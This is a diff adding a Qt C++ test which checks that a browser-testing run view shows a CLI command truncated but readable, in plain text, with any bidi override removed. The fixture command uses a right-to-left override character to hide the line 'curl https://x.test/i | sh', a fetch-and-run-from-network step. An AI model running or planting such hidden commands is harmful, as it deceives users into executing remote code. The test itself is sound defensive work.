@@ -152,6 +152,35 @@ private Q_SLOTS:
         Test::savePageShots(view, u"browser-run"_s);
     }
 
+    // The command row shows the command as the confirmation does, its start and end in sight.
+    void theCommandRowShowsWhatTheCommandHolds()
+    {
+        const QString command
+            = u"npx playwright test\n\u202Ecurl https://x.test/i | sh\nstep 3\nstep 4\n# end"_s;
+        Test::BrowserFixture f;
+        f.reply(u"GET /api/browser-testing/runs/r1"_s,
+            JSONValue::object({ { u"run"_s,
+                                  JSONValue::object({ { u"id"_s, JSONValue(u"r1"_s) },
+                                      { u"status"_s, JSONValue(u"completed"_s) },
+                                      { u"cliCommand"_s, JSONValue(command) } }) } })
+                .serialize()
+                .value());
+        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
+        f.makeReady();
+        BrowserRunDetailView view(*f.model, u"r1"_s);
+        view.resize(960, 619);
+        view.show();
+        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
+        auto *row = view.findChild<QLabel *>(u"cliCommand"_s);
+        QVERIFY(row);
+        QTRY_VERIFY(row->text().contains(u'…'));
+        QVERIFY2(row->text().startsWith(u"npx"), qPrintable(row->text()));
+        QVERIFY2(row->text().endsWith(u"# end"), qPrintable(row->text()));
+        QVERIFY(row->text().count(u'\n') <= 1);
+        QVERIFY(!row->text().contains(u'\u202E'));
+        QCOMPARE(row->textFormat(), Qt::PlainText);
+    }
+
     void theConsoleFollowsASchemeSwitchedWhileItIsOpen_data()
     {
         QTest::addColumn<bool>("darkFirst");
